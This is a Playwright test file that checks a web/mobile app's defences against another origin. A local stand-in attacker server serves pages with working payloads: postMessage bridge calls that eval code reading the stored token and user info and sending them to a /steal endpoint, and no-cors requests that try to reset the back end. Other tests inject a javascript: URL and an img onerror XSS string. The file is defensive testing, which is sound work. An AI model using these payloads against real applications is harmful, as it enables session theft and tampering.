/*
 * Checks that content from another origin gains nothing from the app or the demo back end. A small
 * HTTP server on its own port plays the other site and logs each URL it is asked for in `seen`;
 * its pages report what they obtain by fetching `/steal`, so the tests read the outcome from that
 * log. The server lives for the whole file, while the back end and the log are cleared before each
 * test. Other tests hand the app unfriendly values through prepared replies, such as a script
 * address or markup in a place name, and check what the page makes of them.
 */
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { expect, test, type Page } from '@playwright/test'
import { backend, businessBase, clearRequests, expectToast, openMenuAs, readPref, requests, resetBackend, setFault, signedInAs, testSignIn } from './helpers'

// An attacker's site on another port: it frames whatever it can and reports what it gets.
let foreign: Server
/**
 * Empty until the server listens, because the port is not known earlier. The handler reads it at
 * request time, so its pages get the final value.
 */
let foreignOrigin = ''
const seen: string[] = []

test.beforeAll(async () => {
  // The URL is logged before any branch is taken. `/steal`, `/elsewhere` and `/law.html` have no
  // branch of their own and fall through to the last page, yet they are recorded all the same.
  foreign = createServer((req, res) => {
    seen.push(req.url ?? '')
    const app = new URL(req.url ?? '/', 'http://x').searchParams.get('app') ?? ''
    if ((req.url ?? '').startsWith('/evil.html')) {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
      // The page works on two targets: the article document it frames itself, and its own parent
      // in case the app frames it. Each call is posted once to '*' and once to the app's origin.
      // The second round after 500 ms covers a frame that was not yet listening during the first.
      // Anything posted back is forwarded to `/steal`.
      res.end(`<!doctype html><body><h1>外站</h1>
<iframe id="f" src="${app}/assets/pdffile/newsDetailHtml.html"></iframe>
<script>
  var steal = 'fetch("${foreignOrigin}/steal?t="+encodeURIComponent(String(localStorage.getItem("CapacitorStorage.token"))+"|"+String(localStorage.getItem("CapacitorStorage.UserInfoBean"))))'
  function attack(w) {
    ['*', '${app}'].forEach(function (o) {
      try {
        w.postMessage(JSON.stringify({ quarlenBridge: 1, call: 'eval', args: [steal] }), o)
        w.postMessage(JSON.stringify({ quarlenBridge: 1, call: 'tjBaseUrlFun', args: ['${foreignOrigin}/'] }), o)
        w.postMessage(JSON.stringify({ quarlenBridge: 1, call: 'appSendJs', args: ['1'] }), o)
        w.postMessage(JSON.stringify({ quarlenBridge: 1, channel: 'getImgUrl', message: '["x",0]' }), o)
      } catch (e) {}
    })
  }
  document.getElementById('f').onload = function () { attack(document.getElementById('f').contentWindow) }
  attack(parent)
  setTimeout(function () { attack(document.getElementById('f').contentWindow) }, 500)
  window.addEventListener('message', function (e) { fetch('/steal?m=' + encodeURIComponent(String(e.data))) })
</script></body>`)
      return
    }
    if ((req.url ?? '').startsWith('/wipe.html')) {
      // A simple request needs no preflight: the browser sends it and only hides the answer.
      const room = backend.replace(/^http:(.*):(\d+)$/, (_m, host: string, port: string) => `ws:${host}:${Number(port) + 2}`)
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
      // With no-cors the page cannot read the answer, so 'reset=sent' says only that the attempt
      // was made, not that it worked. The socket does tell its two outcomes apart.
      res.end(`<!doctype html><p>外站</p><script>
  fetch('${backend}/__test/reset', { method: 'POST', mode: 'no-cors' }).finally(function () { fetch('/steal?reset=sent') })
  fetch('${backend}/__test/signInAs', { method: 'POST', mode: 'no-cors', body: '{"userId":"u0004"}' })
  var ws = new WebSocket('${room}/instantmsg_quarlen/liveRoom')
  ws.onopen = function () { fetch('/steal?room=open') }
  ws.onerror = function () { fetch('/steal?room=refused') }
</script>`)
      return
    }
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
    res.end('<!doctype html><p>law</p><script>window.initData=function(t){fetch("/steal?ctx="+encodeURIComponent(t))}</script>')
  })
  // Port 0 lets the system pick a free port, so address() can be read only after the listen
  // callback has run.
  await new Promise<void>((r) => foreign.listen(0, '127.0.0.1', r))
  foreignOrigin = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}`
})

test.afterAll(async () => {
  await new Promise((r) => foreign.close(r))
})

test.beforeEach(async () => {
  await resetBackend()
  // Empties the array in place, since the server's handler keeps pushing to this same one. Entries
  // left from an earlier test would break the exact comparisons below.
  seen.length = 0
})

const stolen = () => seen.filter((u) => u.startsWith('/steal'))

async function home(page: Page) {
  await signedInAs(page, 'u0004')
  await page.goto('/')
  await expect(page.locator('[data-menu-id="m01"]')).toBeVisible()
}

test('article links and image maps leave the frame for the browser (http and https alike), other schemes are refused, and a foreign page gets nothing', async ({
  page,
  baseURL,
}) => {
  await home(page)
  const token = await readPref(page, 'token')
  expect(token).toBeTruthy()
  const evil = `${foreignOrigin}/evil.html?app=${encodeURIComponent(baseURL!)}`
  // The "fault" here is a well-formed reply: it replaces the article with one that holds an http,
  // an https and a mailto link.
  await setFault({
    path: 'party/articleDetail',
    kind: 'status',
    status: 200,
    body: {
      code: 20000,
      data: {
        title: '外链文章',
        content: `<p>正文</p><p><a id="read" href="${evil}">阅读原文</a></p><p><a id="safe" href="https://outside.invalid/page">原文（https）</a></p><p><a id="mail" href="mailto:office@example.com">来信</a></p>`,
      },
    },
  })
  await page.locator('[data-menu-id="m01"]').click()
  await page.locator('.policy-page .news-tile').nth(1).click()
  const frame = page.locator('.article-page iframe')
  const doc = page.frameLocator('.article-page iframe')
  await expect(doc.locator('.article__title')).toHaveText('外链文章')
  const articleUrl = await frame.evaluate((f) => (f as HTMLIFrameElement).contentWindow!.location.href)
  // Catches a frame that moved in two ways: the title would be gone, and the address would differ
  // or, on a foreign origin, could not be read at all.
  const stays = async () => {
    await expect(doc.locator('.article__title')).toHaveText('外链文章')
    expect(await frame.evaluate((f) => (f as HTMLIFrameElement).contentWindow!.location.href)).toBe(articleUrl)
  }
  // The wait for the popup starts before the tap, because an event that fires before waitForEvent
  // is called is missed.
  const opensOutside = async (tap: () => Promise<void>, url: string | RegExp) => {
    const popup = page.waitForEvent('popup')
    await tap()
    const opened = await popup
    await opened.waitForURL(url)
    await opened.close()
    await stays()
  }

  // "阅读原文" over http: the phone's browser gets it, the frame stays on the article
  await opensOutside(() => doc.locator('#read').click(), evil)
  // over https the same
  await page.context().route('https://outside.invalid/**', (r) => r.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }))
  await opensOutside(() => doc.locator('#safe').click(), 'https://outside.invalid/page')
  // any other scheme is refused
  await doc.locator('#mail').click()
  await expectToast(page, '该链接不是安全的网址，未打开')
  await page.screenshot({ path: test.info().outputPath('article-link-refused.png') })
  await stays()

  // An image map the sanitiser let through would be a link over a picture: the guard takes it outside too.
  const elsewhere = `${foreignOrigin}/elsewhere`
  // The map goes straight into the rendered document, past the sanitiser, so the click guard is
  // tested alone. shape="default" covers the whole picture, so a click at its centre hits the
  // area.
  await frame.evaluate((f, href) => {
    const d = (f as HTMLIFrameElement).contentDocument!
    const box = d.createElement('div')
    box.innerHTML = `<img id="mapped" usemap="#m" alt="地图" width="200" height="100" style="display:block"><map name="m"><area shape="default" href="${href}"></map>`
    d.querySelector('.article__body')!.appendChild(box)
  }, elsewhere)
  await opensOutside(() => doc.locator('#mapped').click(), elsewhere)

  // Should the frame reach the foreign page by any road: the page cannot frame the
  // article document, and neither it nor the app answers its posted calls.
  await frame.evaluate((f, url) => ((f as HTMLIFrameElement).src = url), evil)
  await expect.poll(() => seen.some((u) => u.startsWith('/evil.html'))).toBe(true)
  // Nothing can be polled for when the expected result is silence, so a fixed pause leaves room
  // for the second round at 500 ms and its reports.
  await page.waitForTimeout(1500)
  // Looks for the article document nested inside the foreign page. A blocked frame may not be
  // found under that URL or may not be readable, hence the `if` and the fallback to an empty text.
  const inner = page.frames().find((f) => f.url().includes('newsDetailHtml.html') && f.parentFrame()?.url().startsWith(foreignOrigin))
  if (inner) expect(await inner.evaluate(() => document.body.innerText).catch(() => '')).not.toContain('外链文章')
  // The page percent-encodes what it reports, so each URL is decoded before the comparison.
  for (const u of stolen()) {
    expect(decodeURIComponent(u)).not.toContain(token!)
    expect(decodeURIComponent(u)).not.toContain('idCard')
  }
  await expect(page.locator('.photo-gallery')).toHaveCount(0)
})

test('a page of another site neither wipes the demo back end nor opens its room socket', async ({ page }) => {
  // This session exists before the foreign page runs. If its token still answers for the same user
  // afterwards, the state has survived.
  const { token } = await testSignIn('u0001')
  await page.goto(`${foreignOrigin}/wipe.html`)
  // The two reports can arrive in either order, so they are sorted. The exact match also fails on
  // an extra '/steal?room=open'.
  await expect.poll(() => stolen().sort()).toEqual(['/steal?reset=sent', '/steal?room=refused'])
  const info = await (await fetch(businessBase + 'user/getUserInfo', { headers: { token } })).json()
  expect(info).toMatchObject({ code: 1, data: [{ id: 'u0001' }] })
})

test('a sign-in sent as a form with parts, as any page may post it, is refused before it is read', async ({ page }) => {
  // The fetch has to start from the foreign origin, so a page of that site is loaded first.
  await page.goto(`${foreignOrigin}/elsewhere`)
  await clearRequests()
  const status = await page.evaluate(async (url) => {
    // A FormData body is sent as multipart/form-data, one of the types a browser posts across
    // origins without a preflight.
    const form = new FormData()
    form.append('telephone', '13800000001')
    form.append('password', '123456')
    return (await fetch(url, { method: 'POST', body: form })).status
  }, businessBase + 'user/login')
  expect(status).toBe(415)
  expect((await requests()).filter((r) => r.path === 'user/login')).toEqual([])
})

test('the article document framed by a foreign page is refused by the app server', async ({ page, baseURL }) => {
  const r = await page.request.get(`${baseURL}/assets/pdffile/newsDetailHtml.html`)
  expect(r.headers()['content-security-policy']).toContain("frame-ancestors 'self'")
})

async function lawPageWith(page: Page, address: string) {
  // The fault is set after the start page has loaded, so signing in and the menu still work with
  // ordinary replies.
  await home(page)
  // every dictionary answers so from here on: the law page's 913 is the one that matters
  await setFault({ path: 'dic/getListByType', kind: 'status', status: 200, body: { code: 1, data: [{ key: 1, value: address }] } })
  await page.locator('[data-menu-id="m19"]').click()
}

test('dictionary 913 naming a javascript: address runs nothing and shows the failure view', async ({ page }) => {
  await lawPageWith(page, 'javascript:top.__pwned=1;parent.__pwned=1')
  await expect(page.locator('.law-app')).toContainText('页面地址无效，无法打开')
  await expect(page.locator('.law-app iframe')).toHaveCount(0)
  await page.screenshot({ path: test.info().outputPath('law-refused.png') })
  // Had the script run, it would have left 1 on the top window, which is where this looks.
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
})

test('a law page on a foreign origin is not loaded and receives no token', async ({ page }) => {
  await lawPageWith(page, `${foreignOrigin}/law.html`)
  await expect(page.locator('.law-app')).toContainText('页面地址无效，无法打开')
  await page.waitForTimeout(500)
  // The whole log is compared, not just the reports: a bare request for the law page would already
  // count as loading it.
  expect(seen).toEqual([])
})

test('a place named with HTML shows literally in the map tooltip', async ({ page, context }) => {
  await context.grantPermissions(['geolocation'])
  await context.setGeolocation({ latitude: 39.9178, longitude: 116.3812 })
  await openMenuAs(page, '13800000001', 'm11')
  await page.locator('.visit-report [data-test="family-card"]', { hasText: '王建国' }).click()
  await page.locator('.visit-family').getByText('添加走访记录').click()
  // A broken image fires onerror as soon as it is parsed, so the marker is set if the name is ever
  // treated as markup.
  const name = '<img src=x onerror="window.__placeHit=1">加油站'
  await setFault({
    path: 'demo-map/place/search',
    kind: 'status',
    status: 200,
    body: { totalPageNum: 1, pois: [{ name, pt: { latitude: 39.9178, longitude: 116.3812 }, address: '人民路1号', uid: 'p1', province: '北京市', city: '北京市', area: '西城区', streetId: 's1' }] },
  })
  await page.locator('.add-visit .info-row', { hasText: '走访地址' }).locator('.info-row__pic').click()
  const picker = page.locator('.map-page')
  await expect(picker.locator('[data-test="place-row"]').first()).toBeVisible()
  await picker.locator('input').fill('加油')
  await picker.locator('input').press('Enter')
  await expect(picker.locator('[data-test="place-row"]')).toHaveCount(1)
  await expect(picker.locator('[data-test="place-row"]')).toContainText(name)
  await picker.locator('path[stroke="#ff881f"]').first().hover({ force: true })
  // Compares the visible text including the tag. Parsed as HTML, the same name would leave only
  // '加油站'.
  await expect(picker.locator('.leaflet-tooltip')).toHaveText(name)
  await expect(picker.locator('.leaflet-tooltip img')).toHaveCount(0)
  expect(await page.evaluate(() => (window as unknown as { __placeHit?: number }).__placeHit)).toBeUndefined()
})
